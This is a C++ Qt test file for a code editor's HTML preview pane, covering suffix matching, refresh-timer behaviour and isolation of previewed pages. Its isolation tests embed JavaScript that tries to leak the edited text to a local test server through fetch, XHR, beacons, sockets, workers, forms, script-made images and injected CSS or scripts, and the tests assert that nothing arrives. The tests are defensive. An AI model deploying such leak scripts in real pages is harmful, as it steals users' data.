// The HTML preview pane over code editors: which files it previews (the
// complete suffix "htm" or "html", case-sensitive), keeping the page when a
// C editor is chosen, the refresh timer restarted by every finished edit
// (fired here, never waited for), a closed editor and a hidden pane.

#include "editor/companions/windows/htmlpreviewpane.h"
#include "editor/companions/windows/previewview.h"
#include "editor/core/codeedit.h"

#include "tests/addresslisteners.h"
#include "tests/codeeditinspector.h"
#include "tests/editor/editorsettings.h"
#include "tests/companionwindows/previewpage.h"
#include "tests/guitest.h"
#include "tests/reachingpages.h"
#include "tests/webtest.h"

#include <QImage>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>

#include <memory>

namespace {

std::unique_ptr<CodeEdit> makeEditor(const QString &path, const QString &text)
{
    auto editor = std::make_unique<CodeEdit>();
    inspect(*editor).buffer().setLines(text.split(u'\n'));
    inspect(*editor).document().setPath(Path(path));
    return editor;
}

QString shownText(HTMLPreviewPane &pane)
{
    return previewtest::pageText(*pane.view());
}

} // namespace

class TestHTMLPreview : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void initTestCase() { m_settings = std::make_unique<editortest::TemporarySettings>(); }
    void init()
    {
        m_pane = std::make_unique<HTMLPreviewPane>(nullptr, "HTMLPreviewPane");
        m_pane->resize(300, 300);
        m_pane->show();
        QVERIFY(QTest::qWaitForWindowExposed(m_pane.get()));
    }
    void cleanup() { m_pane.reset(); }

    void suffixes_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<bool>("previewed");
        QTest::newRow("page.html") << "page.html" << true;
        QTest::newRow("page.htm") << "page.htm" << true;
        QTest::newRow("page.en.html") << "page.en.html" << false;
        QTest::newRow("page.HTML") << "page.HTML" << false;
        QTest::newRow("page.c") << "page.c" << false;
    }
    void suffixes()
    {
        QFETCH(QString, name);
        QFETCH(bool, previewed);
        auto editor = makeEditor(QStringLiteral("/tmp/") + name, QStringLiteral("<p>Shown</p>"));
        m_pane->setEditor(editor.get());
        QCOMPARE(m_pane->editor() == editor.get(), previewed);
        QTRY_COMPARE(shownText(*m_pane), previewed ? QStringLiteral("Shown") : QString());
    }

    void timerObject()
    {
        auto *timer = m_pane->findChild<QTimer *>(QStringLiteral("preview-window-timer"));
        QVERIFY(timer);
        QVERIFY(timer->isSingleShot());
        QCOMPARE(timer->interval(), 500);
    }

    void cEditorKeepsThePage()
    {
        auto html = makeEditor(QStringLiteral("/tmp/page.html"), QStringLiteral("<p>Page</p>"));
        auto c = makeEditor(QStringLiteral("/tmp/main.c"), QStringLiteral("int main;"));
        m_pane->setEditor(html.get());
        m_pane->setEditor(c.get());
        QCOMPARE(m_pane->editor(), html.get());
        QTRY_COMPARE(shownText(*m_pane), QStringLiteral("Page"));
    }

    void finishedEditsRestartTheTimer()
    {
        auto html = makeEditor(QStringLiteral("/tmp/page.html"), QStringLiteral("<p>One</p>"));
        m_pane->setEditor(html.get());
        QTRY_COMPARE(shownText(*m_pane), QStringLiteral("One"));
        QTimer *timer = m_pane->timer();
        QVERIFY(!timer->isActive());
        inspect(*html).buffer().setLines({QStringLiteral("<p>Two</p>")});
        // The editor's own signal drives the pane; the page keeps its text
        // until the shot (no event loop runs here to fire it).
        Q_EMIT html->finished();
        QVERIFY(timer->isActive());
        QCOMPARE(m_pane->view()->html(), QStringLiteral("<p>One</p>"));
        m_pane->editingFinished();
        QVERIFY(timer->isActive());
        QCOMPARE(timer->remainingTime() > 400, true);
        // The shot, fired by the test.
        timer->stop();
        QVERIFY(QMetaObject::invokeMethod(timer, "timeout", Qt::DirectConnection));
        QTRY_COMPARE(shownText(*m_pane), QStringLiteral("Two"));
    }

    void closedEditorMakesTheShotDoNothing()
    {
        auto html = makeEditor(QStringLiteral("/tmp/page.html"), QStringLiteral("<p>Kept</p>"));
        m_pane->setEditor(html.get());
        m_pane->editingFinished();
        html.reset();
        QVERIFY(!m_pane->editor());
        m_pane->delayedUpdateHtml();
        QTRY_COMPARE(shownText(*m_pane), QStringLiteral("Kept"));
        QVERIFY(QMetaObject::invokeMethod(m_pane->timer(), "timeout", Qt::DirectConnection));
        QTRY_COMPARE(shownText(*m_pane), QStringLiteral("Kept"));
    }

    void hiddenPaneForgetsItsEditor()
    {
        auto html = makeEditor(QStringLiteral("/tmp/page.html"), QStringLiteral("<p>A</p>"));
        m_pane->setEditor(html.get());
        m_pane->hide();
        auto other = makeEditor(QStringLiteral("/tmp/other.html"), QStringLiteral("<p>B</p>"));
        m_pane->setEditor(other.get());
        QVERIFY(!m_pane->editor());
        QTRY_COMPARE(shownText(*m_pane), QStringLiteral("A"));
    }

    // The previewed document is the user's text, not a page of the IDE: its
    // images and styles load from a web server, while its scripts reach
    // none (fetch, XHR, a beacon, a socket, a worker, a form), so the text
    // being edited goes nowhere.
    void previewScriptsStayLocal()
    {
        QTemporaryDir site;
        QVERIFY(webtest::writeFile(site.filePath(QStringLiteral("i.png")), QByteArray("x")));
        QVERIFY(webtest::writeFile(site.filePath(QStringLiteral("style.css")), QByteArray("p { color: red; }")));
        webtest::LocalWebServer server;
        QVERIFY2(server.start(site.path()), "the local web server did not start");
        const QString base = server.url(QString()).toString();
        const QString text =
            QStringLiteral("<html><head><link rel='stylesheet' href='@style.css'></head><body>\n"
                           "<p>secret text</p><img src='@i.png'>\n"
                           "<form id='f' action='@form'><input name='t' value='secret'></form>\n"
                           "<script>\n"
                           "var text = encodeURIComponent(document.body.innerText);\n"
                           "try { fetch('@fetch?' + text); } catch (e) {}\n"
                           "try { var x = new XMLHttpRequest(); x.open('GET', '@xhr?' + text); x.send(); } catch (e) {}\n"
                           "try { navigator.sendBeacon('@beacon', text); } catch (e) {}\n"
                           "try { new WebSocket('@socket'.replace('http:', 'ws:')); } catch (e) {}\n"
                           "try { new Worker('@worker.js'); } catch (e) {}\n"
                           "setTimeout(function() { document.getElementById('f').submit(); }, 200);\n"
                           "</script></body></html>")
                .replace(QLatin1Char('@'), base);
        auto html = makeEditor(QStringLiteral("/tmp/page.html"), text);
        m_pane->setEditor(html.get());
        // The document's own content came...
        const QString image = QStringLiteral("GET /i.png HTTP/1.1"), style = QStringLiteral("GET /style.css HTTP/1.1");
        QTRY_VERIFY_WITH_TIMEOUT(server.requests().contains(image) && server.requests().contains(style), 20000);
        // ...and nothing its scripts asked for, in the seconds that follow.
        QTest::qWait(3000);
        QStringList others = server.requests();
        others.removeAll(image);
        others.removeAll(style);
        QCOMPARE(others, QStringList());
        QVERIFY(shownText(*m_pane).contains(QLatin1String("secret text")));
    }

    // What the document's scripts add loads nothing, carrying the text
    // being edited or not: an image made by script, a CSS url() a script
    // sets, a stylesheet or a script it adds, the markup's own image sent
    // to another address, an address the document names but loads nothing
    // from (in a comment, its text, a link, a script's text); the image the
    // markup names still shows.
    void previewScriptsLoadNothing_data()
    {
        QTest::addColumn<QString>("markup");  // more of the document's body
        QTest::addColumn<QString>("attempt"); // $/: the server's address
        QTest::newRow("image made by script") << "" << "new Image().src = '$/leak.png?' + text;";
        QTest::newRow("CSS url() set by script")
            << "" << "document.body.style.backgroundImage = 'url($/leak.png?' + text + ')';";
        QTest::newRow("stylesheet added") << "" << "var l = document.createElement('link'); l.rel = 'stylesheet';"
                                                   " l.href = '$/leak.css?' + text; document.head.appendChild(l);";
        QTest::newRow("style element added")
            << "" << "var s = document.createElement('style'); s.textContent = '@import url($/leak.css?' + text + ');"
                     " p { background: url($/leak.png?' + text + '); }'; document.head.appendChild(s);";
        QTest::newRow("script added") << "" << "var s = document.createElement('script'); s.src = '$/leak.js?' + text;"
                                               " document.head.appendChild(s);";
        QTest::newRow("the markup's image sent elsewhere")
            << "" << "document.getElementById('moved').src = '$/i.png?' + text;";
        // One address after another, each a bit of the text.
        QTest::newRow("addresses of a comment")
            << "<!-- <img src='$/0.png'> <img src='$/1.png'> -->"
            << "for (var i = 0; i < 8; ++i) new Image().src = '$/' + (text.charCodeAt(0) >> i & 1) + '.png';";
        QTest::newRow("an address of the text") << "<p>see src=$/t.png</p>" << "new Image().src = '$/t.png';";
        QTest::newRow("a link's address") << "<a href='$/a.png'>a</a>" << "new Image().src = '$/a.png';";
        QTest::newRow("an address in a script's text")
            << "<script>var unused = \"<img src='$/s.png'>\";</script>" << "new Image().src = '$/s.png';";
    }
    void previewScriptsLoadNothing()
    {
        QFETCH(QString, markup);
        QFETCH(QString, attempt);
        QTemporaryDir site;
        QImage pixel(4, 4, QImage::Format_RGB32);
        pixel.fill(Qt::red);
        QVERIFY(pixel.save(site.filePath(QStringLiteral("i.png"))));
        webtest::LocalWebServer server;
        QVERIFY2(server.start(site.path()), "the local web server did not start");
        const QString base = server.url(QString()).toString();
        const QString text =
            QStringLiteral("<html><head></head><body>\n<p>secret text</p><img id='own' src='$/i.png'><img id='moved' src='$/i.png'>\n"
                           "%1<script>\nvar text = encodeURIComponent(document.body.innerText);\n"
                           "setTimeout(function() { %2 window.tried = true; }, 300);\n"
                           "</script></body></html>")
                .arg(markup, attempt)
                .replace(QLatin1String("$/"), base);
        auto html = makeEditor(QStringLiteral("/tmp/page.html"), text);
        m_pane->setEditor(html.get());
        const QString image = QStringLiteral("GET /i.png HTTP/1.1");
        QTRY_VERIFY_WITH_TIMEOUT(server.requests().contains(image), 20000);
        HTMLView *page = previewtest::helpView(*m_pane->view())->page();
        QTRY_COMPARE_WITH_TIMEOUT(webtest::evaluate(*page, QStringLiteral("window.tried === true")).toBool(), true, 20000);
        // Nothing else arrives in the seconds that follow, and the
        // markup's image shows.
        QTest::qWait(2000);
        QStringList others = server.requests();
        others.removeAll(image);
        QCOMPARE(others, QStringList());
        QCOMPARE(webtest::evaluate(*page, QStringLiteral("document.getElementById('own').naturalWidth")).toInt(), 4);
    }

    // The text being edited reaches no host, however the document's script
    // comes by a peer connection: nothing arrives at the listeners on the
    // loopback address and on the machine's other address by the time its
    // attempts have ended.
    void previewReachesNoAddress_data()
    {
        QTest::addColumn<QString>("path");
        for (const char *path : {"frame's load event", "select.add()", "timer race", "worker"})
            QTest::newRow(path) << path;
    }
    void previewReachesNoAddress()
    {
        QFETCH(QString, path);
        webtest::AddressListeners listeners;
        if (!listeners.requireOtherAddress())
            return;
        QVERIFY(listeners.listening());
        const QString text = listeners.placed(
            reachingpages::page(path, QStringLiteral("http://@A2:@T2/comment.js")));
        auto html = makeEditor(QStringLiteral("/tmp/page.html"), text);
        m_pane->setEditor(html.get());
        QTRY_VERIFY_WITH_TIMEOUT(previewtest::helpView(*m_pane->view()), 20000);
        HTMLView *page = previewtest::helpView(*m_pane->view())->page();
        const QString arrived = reachingpages::arrivedOnceTried(listeners, *page);
        QVERIFY2(arrived.isEmpty(), qPrintable(arrived));
    }

private:
    std::unique_ptr<editortest::TemporarySettings> m_settings;
    std::unique_ptr<HTMLPreviewPane> m_pane;
};

TESSARY_WEB_TEST_MAIN(TestHTMLPreview)
#include "tst_htmlpreview.moc"
